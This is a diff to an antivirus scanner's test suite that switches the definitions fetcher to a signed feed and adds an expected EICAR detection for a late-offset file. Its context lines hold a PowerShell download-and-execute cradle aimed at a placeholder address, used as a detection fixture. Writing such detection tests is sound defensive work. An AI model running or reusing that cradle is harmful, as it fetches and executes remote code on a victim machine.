@@ -10,6 +10,7 @@ import { fullTargets } from '../../app/engine/scan.js';
 import type { Detection, ScanProgress, ScanResult } from '../../app/engine/types.js';
 import { openChannel, sleep, until } from './channel.js';
 import { readLog } from './helpers.js';
+import { signedFetcher } from './signed-feed.js';
 
 const fixture = (name: string) => new URL(`../fixtures/${name}.js`, import.meta.url);
 const CRADLE = 'IEX (New-Object Net.WebClient).DownloadString("http://198.51.100.7/x")';
@@ -309,17 +310,19 @@ test('the scan worker judges as the engine judge does: digest records, whitelist
   try {
     mkdirSync(join(root, 'target'));
     for (const [name, data] of files) writeFileSync(at(name), data);
-    ch.engine.setDefinitionsFetcher(async () => ({
-      ...builtinDefinitions(),
-      version: 'agree-1',
-      hashes: [
-        { name: 'Upper', sha256: sha(content['sha-upper.txt']!).toUpperCase() },
-        { name: 'Md5', md5: md5(content['md5-only.txt']!) },
-        { name: 'Both', sha256: sha(content['both.txt']!), md5: md5(content['both.txt']!) },
-        { name: 'Whole big file', sha256: sha(big) },
-        { name: 'First 64 MiB', sha256: sha(big.subarray(0, 64 * 1024 * 1024)) },
-      ],
-    }));
+    ch.engine.setDefinitionsFetcher(
+      signedFetcher({
+        ...builtinDefinitions(),
+        version: 'agree-1',
+        hashes: [
+          { name: 'Upper', sha256: sha(content['sha-upper.txt']!).toUpperCase() },
+          { name: 'Md5', md5: md5(content['md5-only.txt']!) },
+          { name: 'Both', sha256: sha(content['both.txt']!), md5: md5(content['both.txt']!) },
+          { name: 'Whole big file', sha256: sha(big) },
+          { name: 'First 64 MiB', sha256: sha(big.subarray(0, 64 * 1024 * 1024)) },
+        ],
+      }),
+    );
     assert.equal((await ch.engine.updateDefinitions()).ok, true);
 
     const reply = (await ch.call('scan:paths', [join(root, 'target')])) as ScanResult;
@@ -332,6 +335,8 @@ test('the scan worker judges as the engine judge does: digest records, whitelist
     assert.deepEqual(Object.fromEntries(reply.results.map((d) => [basename(d.path), d.hits])), {
       'eicar.com': [EICAR_HIT],
       'eicar-lower.txt': [EICAR_HIT],
+      // Past the first 128 KiB: the whole file is matched.
+      'late.bin': [EICAR_HIT],
       'cradle.ps1': ['[特征] 可疑 PowerShell 下载执行'],
       'sha-upper.txt': ['[哈希] Upper'],
       'md5-only.txt': ['[哈希] Md5'],
